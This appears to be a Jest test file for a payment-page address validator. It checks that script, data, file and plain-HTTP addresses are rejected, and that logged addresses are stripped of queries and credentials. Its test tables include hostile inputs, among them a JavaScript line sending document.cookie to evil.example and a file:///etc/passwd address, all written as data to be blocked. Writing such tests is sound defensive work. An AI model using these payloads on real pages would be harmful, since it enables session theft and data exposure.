/*
 * Pins down, as tables of input and expected result, which addresses the payment page may show,
 * which navigations inside it may go on and how much of an address reaches a log. The first table
 * hands in the sandbox address itself, so one run covers a sandbox build and an ordinary one; the
 * navigation table leaves it to the build settings.
 */
import {
  isPaymentPageAddressAllowed,
  isPaymentPageNavigationAllowed,
  paymentPageAddressForLog,
} from './payment_page_address';

const sandbox = 'http://127.0.0.1:8787';

describe('isPaymentPageAddressAllowed', () => {
  it.each([
    ['any provider over HTTPS', 'https://pay.example/form/1?order=7', '', true],
    ['another provider over HTTPS', 'https://secure.bank.example:8443/3ds', '', true],
    ['plain HTTP', 'http://pay.example/form/1', '', false],
    ['a script', 'javascript:alert(document.cookie)', '', false],
    ['a data page', 'data:text/html,<form action=https://evil.example>', '', false],
    ['a local file', 'file:///data/data/app/shared_prefs/x.xml', '', false],
    ['unreadable text', 'not an address', '', false],
    ['an empty text', '', '', false],
    ['the sandbox outside a sandbox build', `${sandbox}/pay/telemed/1`, '', false],
    ['the app’s own origin in a sandbox build', `${sandbox}/pay/telemed/1`, sandbox, false],
    ['the provider site in a sandbox build', 'http://localhost:8787/pay/telemed/1', sandbox, true],
    ['the provider site outside a sandbox build', 'http://localhost:8787/pay/telemed/1', '', false],
    ['the provider name on another port', 'http://localhost:9999/pay', sandbox, false],
    ['another HTTP port in a sandbox build', 'http://127.0.0.1:9999/pay', sandbox, false],
    ['a script in a sandbox build', 'javascript:alert(1)', sandbox, false],
    ['HTTPS in a sandbox build', 'https://pay.example/form/1', sandbox, true],
  ])('%s: %s', (_name, address, sandboxUrl, allowed) => {
    // An empty text is still an argument, so the default from the build settings is not used and
    // the sandbox rule is off for that row.
    expect(isPaymentPageAddressAllowed(address, sandboxUrl)).toBe(allowed);
  });
});

describe('isPaymentPageNavigationAllowed', () => {
  // A missing `isTopFrame` counts as the top frame, because only an explicit false opens the way
  // for the two empty documents.
  it.each([
    [{ url: 'https://pay.example/3ds' }, true],
    [{ url: 'about:blank', isTopFrame: false }, true],
    [{ url: 'about:srcdoc', isTopFrame: false }, true],
    [{ url: 'about:blank', isTopFrame: true }, false],
    [{ url: 'about:blank' }, false],
    [{ url: 'javascript:void(0)', isTopFrame: false }, false],
    [{ url: 'http://pay.example/3ds', isTopFrame: false }, false],
  ])('%j: %s', (request, allowed) => {
    expect(isPaymentPageNavigationAllowed(request)).toBe(allowed);
  });
});

describe('paymentPageAddressForLog', () => {
  it.each([
    ['https://pay.example/form/1?order=7&token=secret#card', 'https://pay.example/form/1'],
    ['http://user:pw@pay.example:8080/x?y=1', 'http://pay.example:8080/x'],
    ['javascript:fetch("https://evil.example?c="+document.cookie)', 'javascript:'],
    ['data:text/html;base64,PGZvcm0+', 'data:'],
    ['file:///etc/passwd', 'file:'],
    ['not an address?token=secret', 'unreadable address'],
  ])('%s is logged as %s', (address, logged) => {
    expect(paymentPageAddressForLog(address)).toBe(logged);
  });
});
